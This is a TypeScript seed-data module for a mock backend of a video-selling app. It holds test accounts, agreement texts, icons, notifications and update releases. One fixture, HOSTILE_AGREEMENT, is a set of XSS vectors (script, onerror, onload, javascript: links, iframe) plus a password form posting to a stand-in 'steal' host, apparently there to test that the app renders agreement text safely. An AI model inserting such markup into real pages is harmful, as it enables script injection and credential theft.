// The shell's world: the seed accounts, sign-in (agreements, identities bound
// to seed users, the identity page's pictures), push bindings, payment orders,
// messages, releases for the version check and the onboarding claim.
import { localTimeAgo } from '../../clock'
import type { Pipeline } from '../../pipeline'
import type { UserSeed } from '../../state'

// ---------------------------------------------------------------- accounts

/** The accounts of the default world. */
export function seedUsers(): UserSeed[] {
  return [
    {
      id: 1001,
      phone: '13800000001',
      password: 'Passw0rd!',
      nickname: '小鹿选品',
      avatar: '/seed-assets/avatar-1001.svg',
      profile_completed: 1,
      gender: 2,
      age: 28,
      occupation: '电商运营',
      camp: null,
      has_password: true,
      wxapp_bound: false,
      // The login seed ties the Apple identity "u1001" to this account.
      apple_bound: true,
      invite_code: 'QV3HT8KA',
      invite_share_text: '我在用 Quvana 做带货视频,填我的推荐码 QV3HT8KA 一起来赚佣金',
    },
    {
      id: 1002,
      phone: '13800000002',
      password: 'Passw0rd!',
      nickname: '',
      avatar: '',
      profile_completed: 0,
      camp: null,
      has_password: true,
      wxapp_bound: false,
      apple_bound: false,
      invite_code: 'QV7NPC2D',
      invite_share_text: '',
    },
    {
      id: 1003,
      phone: '13800000003',
      password: 'Passw0rd!',
      nickname: '训练营小白',
      avatar: '/seed-assets/avatar-1003.svg',
      profile_completed: 1,
      gender: 1,
      age: 35,
      occupation: '宝妈',
      camp: {
        camp_id: 301,
        name: '带货新手营·第 12 期',
        daily_required: 2,
        joined_at: '2026-10-20 10:00:00',
      },
      has_password: true,
      wxapp_bound: true,
      apple_bound: false,
      invite_code: 'QV5MRE9S',
      invite_share_text: '',
    },
    {
      // Signs in by SMS code only: no password set yet.
      id: 1004,
      phone: '13800000004',
      nickname: '阿杰爱分享',
      avatar: '/seed-assets/avatar-1004.svg',
      profile_completed: 1,
      gender: 1,
      age: 31,
      occupation: '上班族',
      camp: null,
      has_password: false,
      wxapp_bound: false,
      apple_bound: false,
      invite_code: 'QVAJ4K7M',
      invite_share_text: '',
    },
    {
      // Came in through WeChat and Apple, with no phone, password, nickname or avatar.
      id: 1005,
      phone: '',
      nickname: '',
      avatar: '',
      profile_completed: 1,
      camp: null,
      has_password: false,
      wxapp_bound: true,
      apple_bound: true,
      invite_code: 'QVWX5R8T',
      invite_share_text: '',
    },
    {
      // A camp member without a deposit yet: no daily free generations until one is paid in.
      id: 1006,
      phone: '13800000006',
      password: 'Passw0rd!',
      nickname: '小满学带货',
      avatar: '/seed-assets/avatar-1006.svg',
      profile_completed: 1,
      gender: 2,
      age: 24,
      occupation: '应届毕业生',
      camp: { camp_id: 301, name: '带货新手营·第 12 期', daily_required: 2, joined_at: '2026-12-28 09:30:00' },
      has_password: true,
      wxapp_bound: false,
      apple_bound: false,
      invite_code: 'QVM6N2PX',
      invite_share_text: '',
    },
    {
      // A camp member whose deposit the camp's staff paid in (no self top-up) and who asked for it back.
      id: 1007,
      phone: '13800000007',
      password: 'Passw0rd!',
      nickname: '阿琳的好物日记',
      avatar: '/seed-assets/avatar-1007.svg',
      profile_completed: 1,
      gender: 2,
      age: 39,
      occupation: '个体店主',
      camp: { camp_id: 302, name: '机构合作营·杭州站', daily_required: 1, joined_at: '2026-12-05 14:00:00' },
      has_password: true,
      wxapp_bound: false,
      apple_bound: false,
      invite_code: 'QVR7K3TA',
      invite_share_text: '',
    },
    {
      // Joined the next cohort, which has not started yet.
      id: 1008,
      phone: '13800000008',
      password: 'Passw0rd!',
      nickname: '橙子好物分享',
      avatar: '/seed-assets/avatar-1008.svg',
      profile_completed: 1,
      gender: 2,
      age: 27,
      occupation: '自由职业',
      camp: { camp_id: 303, name: '带货新手营·第 13 期', daily_required: 2, joined_at: '2026-12-30 20:15:00' },
      has_password: true,
      wxapp_bound: false,
      apple_bound: false,
      invite_code: 'QVH8D4NC',
      invite_share_text: '',
    },
    {
      // A camp member who paid in but has not signed the camp contract yet.
      id: 1009,
      phone: '13800000009',
      password: 'Passw0rd!',
      nickname: '老周的厨房',
      avatar: '/seed-assets/avatar-1009.svg',
      profile_completed: 1,
      gender: 1,
      age: 42,
      occupation: '餐饮店主',
      camp: { camp_id: 301, name: '带货新手营·第 12 期', daily_required: 2, joined_at: '2026-12-26 16:40:00' },
      has_password: true,
      wxapp_bound: false,
      apple_bound: false,
      invite_code: 'QVP9T6WE',
      invite_share_text: '',
    },
    {
      // Finished an earlier camp: no camp any more.
      id: 1010,
      phone: '13800000010',
      password: 'Passw0rd!',
      nickname: '小雅爱种草',
      avatar: '/seed-assets/avatar-1010.svg',
      profile_completed: 1,
      gender: 2,
      age: 31,
      occupation: '全职妈妈',
      camp: null,
      has_password: true,
      wxapp_bound: false,
      apple_bound: false,
      invite_code: 'QVK2M7XF',
      invite_share_text: '',
    },
  ]
}

// ---------------------------------------------------------------- sign-in

export interface OauthIdentitySeed {
  provider: 'wechat' | 'apple'
  /** The phone's account tag the simulated provider puts into its code or token. */
  account: string
  user_id: number
}

export interface LoginData {
  /** Config texts by key, as GET "/api/v1/configs/{key}" answers them. */
  configs: Record<string, string>
  identities: OauthIdentitySeed[]
  /** Issued captchas by id. */
  captchas: Record<string, { code: string; expiresAt: number }>
  /** The last captcha issued, for tests that cannot read the picture. */
  lastCaptchaId: string
  /** The last SMS code per phone. */
  sms: Record<string, { code: string; sentAt: number; expiresAt: number; tries: number }>
  /** Pending bind steps by ticket. */
  tickets: Record<string, { provider: 'wechat' | 'apple'; account: string; full_name: string; expiresAt: number }>
}

const USER_AGREEMENT = `
<h2>Quvana 服务协议</h2>
<p>欢迎使用 Quvana（以下简称“本服务”）。在使用本服务前，请您仔细阅读并充分理解本协议的全部内容，特别是以<strong>加粗</strong>形式提示您注意的条款。</p>
<h3>一、账号注册与使用</h3>
<p>1. 您可以使用手机号、微信或 Apple ID 登录本服务。未注册的手机号登录后将自动注册。</p>
<p>2. 您应妥善保管账号与密码，<strong>因您保管不善造成的损失由您自行承担</strong>。</p>
<h3>二、内容生成与发布</h3>
<ul>
  <li>通过本服务生成的视频素材，您应确保其用途合法合规；</li>
  <li>发布至第三方平台时，请遵守相应平台的规则；</li>
  <li>本服务可能对 AI 生成的内容添加标识。</li>
</ul>
<h3>三、积分与费用</h3>
<p>部分功能需要消耗积分，积分规则以页面展示为准。已消耗的积分不予退还。</p>
<h3>四、协议的变更</h3>
<p>我们可能适时修订本协议，修订后的协议将在应用内公布。详细说明请见 <a href="https://example.com/quvana/terms">完整条款</a>。</p>
<p>更新日期：2026 年 10 月 1 日</p>
`

const PRIVACY_POLICY = `
<h2>Quvana 隐私条款</h2>
<p>我们非常重视您的个人信息和隐私保护。本条款说明我们如何收集、使用、存储和保护您的信息。</p>
<h3>一、我们收集的信息</h3>
<table>
  <thead><tr><th>场景</th><th>信息</th></tr></thead>
  <tbody>
    <tr><td>登录注册</td><td>手机号、第三方账号标识</td></tr>
    <tr><td>完善资料</td><td>性别、年龄、职业</td></tr>
    <tr><td>上传素材</td><td>您主动选择的图片与视频</td></tr>
  </tbody>
</table>
<h3>二、权限的使用</h3>
<p>相机与相册权限仅在您主动拍摄或选择素材时申请，您可以随时在系统设置中关闭。</p>
<h3>三、您的权利</h3>
<p>您可以查询、更正和删除您的个人信息，也可以注销账号。</p>
<blockquote>如有疑问，请通过「我的-设置-意见反馈」与我们联系。</blockquote>
`

const DELETION_AGREEMENT = `
<h2>账号注销协议</h2>
<p>注销账号是不可恢复的操作，请您在注销前仔细阅读以下内容：</p>
<ol>
  <li>注销后，您将无法再登录、使用该账号；</li>
  <li>账号内的积分、奖金余额和生成记录将被清除；</li>
  <li>已绑定的带货账号将自动解除绑定。</li>
</ol>
<p>如您确认注销，请返回上一页继续操作。</p>
`

/** An agreement that tries every trick; the app must show only its text. */
const HOSTILE_AGREEMENT = `
<h2>服务协议（测试）</h2>
<p id="lead" class="qv-mask" style="position:fixed;inset:0;background:red">第一条 请阅读本协议。</p>
<script>window.__hostile = (window.__hostile || 0) + 1</script>
<img src="x" onerror="window.__hostile = (window.__hostile || 0) + 1">
<svg onload="window.__hostile = (window.__hostile || 0) + 1"><circle r="4"></circle></svg>
<p><a href="javascript:window.__hostile=(window.__hostile||0)+1">点击领取奖励</a></p>
<style>body { display: none }</style>
<iframe src="javascript:parent.__hostile=(parent.__hostile||0)+1"></iframe>
<form action="https://example.invalid/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>
<p onmouseover="window.__hostile = 1">第二条 祝您使用愉快。</p>
`

// Pictures of the identity page, drawn for the dev service.
const PERSONAL_ICON = `<svg xmlns="http://www.w3.org/2000/svg" width="112" height="112" viewBox="0 0 112 112">
<defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="#ffd27a"/><stop offset="1" stop-color="#f79b00"/></linearGradient></defs>
<rect width="112" height="112" rx="28" fill="#fff4e0"/>
<circle cx="56" cy="44" r="17" fill="url(#g)"/>
<path d="M26 88c3-17 15-27 30-27s27 10 30 27z" fill="url(#g)"/>
<path d="M78 24l3 6 6 1-4.5 4 1 6-5.5-3-5.5 3 1-6L69 31l6-1z" fill="#ffb020"/>
</svg>`

const PRO_ICON = `<svg xmlns="http://www.w3.org/2000/svg" width="112" height="112" viewBox="0 0 112 112">
<defs><linearGradient id="b" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="#7aa7ff"/><stop offset="1" stop-color="#3366ff"/></linearGradient></defs>
<rect width="112" height="112" rx="28" fill="#e6eeff"/>
<rect x="26" y="40" width="60" height="42" rx="8" fill="url(#b)"/>
<path d="M44 40v-6a6 6 0 0 1 6-6h12a6 6 0 0 1 6 6v6" fill="none" stroke="#3366ff" stroke-width="5"/>
<path d="M34 72l12-12 9 8 15-16" fill="none" stroke="#fff" stroke-width="5" stroke-linecap="round" stroke-linejoin="round"/>
</svg>`

const DECORATION = `<svg xmlns="http://www.w3.org/2000/svg" width="750" height="520" viewBox="0 0 750 520" preserveAspectRatio="none">
<defs>
<linearGradient id="s" x1="0" y1="0" x2="0" y2="1"><stop offset="0" stop-color="#c9dcfb"/><stop offset="1" stop-color="#e2edfb" stop-opacity="0"/></linearGradient>
<radialGradient id="o" cx=".5" cy=".5" r=".5"><stop offset="0" stop-color="#ffd591" stop-opacity=".9"/><stop offset="1" stop-color="#ffd591" stop-opacity="0"/></radialGradient>
<linearGradient id="w" x1="0" y1="0" x2="0" y2="1"><stop offset="0" stop-color="#ffffff" stop-opacity=".4"/><stop offset="1" stop-color="#ffffff" stop-opacity="0"/></linearGradient>
</defs>
<rect width="750" height="520" fill="url(#s)"/>
<circle cx="640" cy="90" r="170" fill="url(#o)"/>
<circle cx="110" cy="40" r="120" fill="#ffffff" fill-opacity=".35"/>
<path d="M0 300c140-60 260-40 380 0s260 50 370-10v230H0z" fill="url(#w)"/>
</svg>`

export const IDENTITY_OBJECTS: Record<string, string> = {
  'uploads/202610/13f347f3a379d42d7879d589e2302450.svg': PERSONAL_ICON,
  'uploads/202610/457d9b668159546fadd29cf6b933640c.svg': PRO_ICON,
  'uploads/202610/170b2576b8dc024bf6ef99e87cfdc490.svg': DECORATION,
}

function loginSeed(options: { hostileAgreement?: boolean } = {}): LoginData {
  return {
    configs: {
      user_agreement: options.hostileAgreement ? HOSTILE_AGREEMENT : USER_AGREEMENT,
      privacy_policy: PRIVACY_POLICY,
      account_deletion_agreement: DELETION_AGREEMENT,
    },
    identities: [
      { provider: 'wechat', account: 'u1003', user_id: 1003 },
      { provider: 'apple', account: 'u1001', user_id: 1001 },
      { provider: 'wechat', account: 'u1005', user_id: 1005 },
      { provider: 'apple', account: 'u1005', user_id: 1005 },
    ],
    captchas: {},
    lastCaptchaId: '',
    sms: {},
    tickets: {},
  }
}

// ---------------------------------------------------------------- push and payments

export interface PushBinding {
  cid: string
  user_id: string
  platform: string
  app_version: string
  at: number
}

export interface TradeOrderRecord {
  out_trade_no: string
  user_id: string
  /** Fen. */
  amount: number
  pay_method: string
  subject: string
  /** Waits in the queue for the payer; done once the provider reports the payment. */
  payment: Pipeline
  created_at: number
  prepayid: string
}

// ---------------------------------------------------------------- messages
// Per user and edition, a few of every generation kind beside the other kinds,
// some already read.

export type NotifyMode = 'pro' | 'camp'

export interface NotifyMessageSeed {
  id: number
  user_id: number
  mode: NotifyMode
  kind: string
  title: string
  content: string
  created_at: string
  is_read: 0 | 1
  platform: string
  extra: { task_id?: number; page?: string }
}

export interface NotifyData {
  messages: NotifyMessageSeed[]
}

type Draft = Omit<NotifyMessageSeed, 'id' | 'created_at' | 'platform' | 'extra'> & {
  ago: number
  platform?: string
  extra?: NotifyMessageSeed['extra']
}

const DAY = 1440

const read1001 = (ago: number, kind: string, title: string, content: string, more: Partial<Draft> = {}): Draft => ({
  user_id: 1001,
  mode: 'pro',
  kind,
  title,
  content,
  is_read: 1,
  ago,
  ...more,
})

const DAILY_1001: [orders: number, yuan: string][] = [
  [41, '152.80'], [29, '97.30'], [53, '210.60'], [38, '131.90'], [47, '176.40'],
  [22, '73.50'], [60, '248.10'], [35, '119.70'], [44, '163.20'], [31, '102.40'],
]

const OLDER_1001: Draft[] = [
  read1001(3100, 'realtime', '实时业绩', '今日已成交 18 单, 预估佣金 ¥86.20'),
  read1001(3 * DAY, 'baodan', '快手爆单啦', '你在快手的视频 1 小时内带来 9 笔订单', { platform: 'kuaishou' }),
  read1001(3 * DAY + 80, 'admin_push', '双 11 选品会场开启', '高佣爆款集中上新, 点击进入选品广场', { extra: { page: '/pages/index/index?from=msg&tab=hot' } }),
  read1001(3 * DAY + 200, 'weekly', '每周战报', '上周成交 214 单, 佣金 ¥1,032.60, 环比增长 18%'),
  read1001(4 * DAY, 'baodan', '视频号爆单啦', '你在视频号的视频今日带来 6 笔订单', { platform: 'channels' }),
  read1001(4 * DAY + 240, 'gen_batch_progress', '批量生成进行中', '8 条视频已完成 5 条, 剩余 3 条排队中'),
  read1001(5 * DAY, 'admin_push', '平台规则更新', '《带货视频内容规范》已更新, 发布前请先阅读', { extra: { page: 'https://www.quvana.example/notice/rules' } }),
  read1001(6 * DAY, 'baodan', '爆单提醒', '你的视频带来 4 笔新订单'),
  read1001(6 * DAY + 300, 'live_notice', '直播开播提醒', '你关注的「选品老王」正在直播讲解高佣好物'),
  read1001(7 * DAY, 'admin_push', '系统维护通知', '周三 02:00-04:00 系统维护, 期间生成任务将顺延处理'),
  read1001(8 * DAY, 'baodan', '小红书爆单', '你的笔记带来 3 笔订单', { platform: 'xhs' }),
  ...DAILY_1001.map(([orders, yuan], i) => read1001((9 + i) * DAY, 'daily', '每日战报', `昨日成交 ${orders} 单, 佣金 ¥${yuan}`)),
  read1001(12 * DAY + 600, 'gen_done', '视频生成完成', '「316不锈钢保温杯」的带货视频已生成', { extra: { task_id: 4905 } }),
  read1001(14 * DAY, 'gen_done', '视频生成完成', '「每日坚果礼盒」的带货视频已生成', { extra: { task_id: 4904 } }),
  read1001(14 * DAY + 90, 'weekly', '每周战报', '上周成交 187 单, 佣金 ¥876.30'),
  read1001(16 * DAY, 'gen_failed', '视频生成失败', '「挂耳咖啡」的参考图片过暗, 积分已退回', { extra: { task_id: 4903 } }),
  read1001(18 * DAY, 'gen_done', '视频生成完成', '「手撕面包」的带货视频已生成', { extra: { task_id: 4902 } }),
  read1001(19 * DAY, 'publish_due', '发布提醒', '你预约的「风干牛肉」视频到发布时间了', { extra: { task_id: 4901 } }),
  read1001(21 * DAY, 'high_comm', '高佣商品可升级', '橱窗里有 5 个商品可升级为高佣链接'),
  read1001(21 * DAY + 60, 'weekly', '每周战报', '上周成交 162 单, 佣金 ¥741.90'),
  read1001(25 * DAY, 'gen_done', '视频生成完成', '「丝滑巧克力」的带货视频已生成', { extra: { task_id: 4900 } }),
  read1001(26 * DAY, 'realtime', '实时业绩', '今日已成交 27 单, 预估佣金 ¥118.60'),
  read1001(27 * DAY, 'gen_stuck', '生成超时', '「经典奶茶」的视频排队较久, 可稍后重试', { extra: { task_id: 4899 } }),
  read1001(29 * DAY, 'gen_batch_done', '批量生成完成', '12 条视频已全部生成'),
  read1001(400 * DAY, 'admin_push', '年度带货达人评选', '年度达人榜单公布, 看看你排第几', { extra: { page: '/pages/rank/rank?tab=2' } }),
]

const DRAFTS: Draft[] = [
  // 1001, pro edition
  { user_id: 1001, mode: 'pro', kind: 'gen_done', title: '视频生成完成', content: '「便携榨汁杯」的带货视频已生成, 快去发布吧', is_read: 0, ago: 12, extra: { task_id: 5001 } },
  { user_id: 1001, mode: 'pro', kind: 'gen_failed', title: '视频生成失败', content: '「保温杯」素材清晰度不足, 积分已退回', is_read: 0, ago: 35, extra: { task_id: 5002 } },
  { user_id: 1001, mode: 'pro', kind: 'baodan', title: '爆单啦', content: '你的视频带来 12 笔新订单', is_read: 0, ago: 80, platform: 'douyin' },
  { user_id: 1001, mode: 'pro', kind: 'gen_batch_done', title: '批量生成完成', content: '5 条视频已全部生成', is_read: 1, ago: 180 },
  { user_id: 1001, mode: 'pro', kind: 'gen_stuck', title: '生成超时', content: '「蓝牙耳机」的视频排队较久, 可稍后重试', is_read: 1, ago: 300, extra: { task_id: 5003 } },
  { user_id: 1001, mode: 'pro', kind: 'publish_due', title: '发布提醒', content: '你预约的视频到发布时间了', is_read: 1, ago: 600, extra: { task_id: 5004 } },
  { user_id: 1001, mode: 'pro', kind: 'high_comm', title: '高佣商品可升级', content: '橱窗里有 3 个商品可升级为高佣链接', is_read: 1, ago: 1500 },
  { user_id: 1001, mode: 'pro', kind: 'admin_push', title: '排行榜上新', content: '本周带货排行榜已更新', is_read: 1, ago: 2900, extra: { page: '/pages/rank/rank' } },
  { user_id: 1001, mode: 'pro', kind: 'daily', title: '每日战报', content: '昨日成交 36 单, 佣金 ¥128.40', is_read: 1, ago: 3000 },
  // 1001's older history: every kind, "baodan" per platform and without one, "admin_push"
  // to a tab with a query, to a web address and to nowhere, and a kind the app does not know.
  ...OLDER_1001,
  // 1003, camp edition and pro edition
  { user_id: 1003, mode: 'camp', kind: 'gen_done', title: '打卡视频已生成', content: '今天的第 1 条打卡视频已完成', is_read: 0, ago: 20, extra: { task_id: 6001 } },
  { user_id: 1003, mode: 'camp', kind: 'gen_stuck', title: '生成超时', content: '第 2 条打卡视频排队较久', is_read: 0, ago: 50, extra: { task_id: 6002 } },
  { user_id: 1003, mode: 'camp', kind: 'gen_batch_done', title: '批量生成完成', content: '3 条打卡视频已全部生成', is_read: 1, ago: 200 },
  { user_id: 1003, mode: 'camp', kind: 'gen_failed', title: '视频生成失败', content: '参考图片无法识别, 积分已退回', is_read: 1, ago: 400, extra: { task_id: 6003 } },
  { user_id: 1003, mode: 'pro', kind: 'gen_done', title: '视频生成完成', content: '「宠物梳」的带货视频已生成', is_read: 0, ago: 90, extra: { task_id: 6101 } },
]

function notifySeed(now: number): NotifyData {
  const messages = DRAFTS.map(({ ago, platform, extra, ...m }, i) => ({
    ...m,
    id: 9001 + i,
    created_at: localTimeAgo(ago, now),
    platform: platform ?? '',
    extra: { ...(extra ?? {}) },
  }))
  return { messages }
}

// ---------------------------------------------------------------- releases
// What the version check can answer with; `mode` picks one (POST "/__dev/update").

export type UpdateMode = 'none' | 'optional' | 'forced'

export interface ReleaseSeed {
  version_name: string
  /** The resource version code of the release; a client at or above it gets no update. */
  version_code: number
  release_note: string
  /** 2 = resource package, anything else = full package. */
  update_type: number
  force_update: boolean
  /** A path on this service or a full URL; empty for none. */
  download_url: string
  wgt_url: string
}

export interface UpdateData {
  mode: UpdateMode
  releases: Record<Exclude<UpdateMode, 'none'>, ReleaseSeed>
}

/** Served under "/api/v1/app/packages/<name>". */
export const PACKAGE_NAMES = ['quvana-1.2.0.wgt', 'quvana-1.2.0.apk'] as const

/** A few hundred KB, so that the download's progress can be seen. */
export const PACKAGE_BYTES = 384 * 1024

function updateSeed(): UpdateData {
  return {
    mode: 'none',
    releases: {
      optional: {
        version_name: '1.2.0',
        version_code: 120,
        release_note: '1. 选品广场支持按佣金排序\n2. 生成记录加载更快\n3. 修复部分机型上传视频失败的问题',
        update_type: 1,
        force_update: false,
        download_url: '/api/v1/app/packages/quvana-1.2.0.apk',
        wgt_url: '',
      },
      forced: {
        version_name: '1.2.0',
        version_code: 120,
        release_note: '1. 全新数据看板,出单数据实时更新\n2. 优化视频生成速度\n3. 修复已知问题',
        update_type: 2,
        force_update: true,
        download_url: '',
        wgt_url: '/api/v1/app/packages/quvana-1.2.0.wgt',
      },
    },
  }
}

// ---------------------------------------------------------------- the area

export interface OnboardData {
  /** Users who were already offered the onboarding tour. */
  claimed: string[]
  /** Set by "/__dev/onboard": answer this instead of "once per user". */
  forced: boolean | null
}

export interface ShellData {
  login: LoginData
  push: { bindings: PushBinding[] }
  trade: { orders: TradeOrderRecord[] }
  notify: NotifyData
  update: UpdateData
  onboard: OnboardData
}

export function shellSeed(now: number, options: { hostileAgreement?: boolean } = {}): ShellData {
  return {
    login: loginSeed(options),
    push: { bindings: [] },
    trade: { orders: [] },
    notify: notifySeed(now),
    update: updateSeed(),
    onboard: { claimed: [], forced: null },
  }
}
